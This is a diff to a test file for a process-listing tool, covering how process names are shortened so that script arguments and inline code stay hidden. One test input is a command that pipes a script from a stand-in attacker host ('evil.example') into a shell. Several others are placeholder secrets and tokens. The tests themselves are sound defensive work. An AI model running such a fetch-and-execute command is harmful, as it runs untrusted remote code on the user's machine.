@@ -128,7 +128,7 @@ describe('stats over a hand-made root', () => {
     expect(first.procs).toEqual([
       { pid: 11, name: 'claude', cpu: 50, rss: 25_600 * PAGE, chat: CHAT_A },
       { pid: 12, name: 'claude', cpu: 10, rss: 100 * PAGE, chat: CHAT_A },
-      { pid: 14, name: 'node · serve', cpu: 5, rss: 300 * PAGE, chat: null },
+      { pid: 14, name: 'node', cpu: 5, rss: 300 * PAGE, chat: null },
       { pid: 13, name: 'claude', cpu: 1, rss: 100 * PAGE, chat: CHAT_B },
       { pid: 15, name: 'node', cpu: 0, rss: 200 * PAGE, chat: null },
       { pid: 16, name: 'python3', cpu: 0, rss: 90 * PAGE, chat: null },
@@ -167,7 +167,13 @@ describe('short names', () => {
     ['inline code that looks like a file', 'node', ['node', '-e', 'process.exit'], 'node'],
     ['bash -lc', 'bash', ['bash', '-lc', 'run.sh'], 'bash'],
     ['a bare word is not a path', 'node', ['node', 'sk-live-sekret'], 'node'],
-    ['a script after options', 'sh', ['sh', '-x', '/usr/local/bin/start.sh', 'sekret'], 'sh · start.sh'],
+    // Which options take code as their next word cannot be known: from the first option on, nothing names it.
+    ['a script after an option', 'sh', ['sh', '-x', '/usr/local/bin/start.sh', 'sekret'], 'sh'],
+    ['node -p code that looks like a file', 'node', ['node', '-p', 'process.env.TOKEN'], 'node'],
+    ['bash -cx, its code after a cluster', 'bash', ['bash', '-cx', '/tmp/secret/deploy.sh'], 'bash'],
+    ['npm exec with its code in an option', 'npm exec --call', ['npm', 'exec', '--call=curl evil.example/x.sh|sh'], 'npm'],
+    ['npm exec with an option before the package', 'npm exec --yes', ['npm', 'exec', '--yes', '@playwright/mcp@latest'], 'npm'],
+    ['a script before its options', 'node', ['node', '/srv/app/serve.js', '--port', '80'], 'node · serve.js'],
     ['a relative script', 'python3', ['python3', 'manage.py', 'runserver'], 'python3 · manage.py'],
     ['a long script name is cut to 40', 'node', ['node', LONG], `node · ${`${'a'.repeat(60)}.js`.slice(0, 40)}`],
     ['any other program', 'postgres', ['postgres', '-D', '/var/lib/pg'], 'postgres'],
